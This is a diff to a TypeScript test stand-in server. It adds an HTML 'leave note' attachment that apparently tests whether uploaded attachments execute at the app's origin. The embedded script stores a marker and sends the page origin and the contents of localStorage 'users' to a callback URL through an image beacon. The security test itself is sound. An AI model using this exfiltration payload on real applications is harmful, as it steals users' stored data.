@@ -12,6 +12,25 @@ const SAMPLE_PDF = Buffer.from(
     '3 0 obj<</Type/Page/Parent 2 0 R/MediaBox[0 0 200 100]>>endobj\ntrailer<</Root 1 0 R>>\n%%EOF\n',
 );
 
+/** The path the leave note's script calls back on, with the origin it ran at and what it could read. */
+export const ATTACHMENT_SCRIPT_RAN_PATH = '/files/attachment-script-ran';
+/** The entry the leave note's script leaves in the storage of the origin it ran at. */
+export const ATTACHMENT_SCRIPT_MARKER = 'attachment-script-ran';
+
+/**
+ * An HTML attachment as a hostile sender would write it: run at the app's own origin, its script
+ * could read the stored users; this one only leaves a marker and calls back to tell that it ran.
+ */
+function leaveNotePage(core: string): string {
+  return (
+    '<!doctype html><meta charset="utf-8"><title>Leave note</title><p>Doctor\'s note</p><script>' +
+    `localStorage.setItem(${JSON.stringify(ATTACHMENT_SCRIPT_MARKER)}, location.origin);` +
+    `new Image().src = ${JSON.stringify(`${core}${ATTACHMENT_SCRIPT_RAN_PATH}`)} + '?origin=' +` +
+    " encodeURIComponent(location.origin) + '&users=' + encodeURIComponent(localStorage.getItem('users') || '');" +
+    '</script>'
+  );
+}
+
 function avatar(label: string, colour: string): StandInAnswer {
   const svg =
     `<svg xmlns="http://www.w3.org/2000/svg" width="96" height="96" viewBox="0 0 96 96">` +
@@ -40,11 +59,14 @@ const upload: StandInRoute = ({ req, state }) => {
 
 export const UPLOAD_ROUTES: readonly StandInRoute[] = [upload];
 
-const downloads: StandInRoute = ({ req }) => {
+const downloads: StandInRoute = ({ req, origins }) => {
   if (req.method !== 'GET') return null;
   if (req.path === '/ping') return { status: 204, body: '' };
   if (req.path === '/files/sample-attachment.pdf') {
     return { status: 200, body: SAMPLE_PDF, contentType: 'application/pdf' };
+  }
+  if (req.path === '/files/leave-note.html') {
+    return { status: 200, body: leaveNotePage(origins.core), contentType: 'text/html' };
   }
   const logo = /^\/assets\/logo\/(\d+)\.svg$/.exec(req.path);
   if (logo !== null) return avatar(logo[1].slice(-2), '#0096E3');
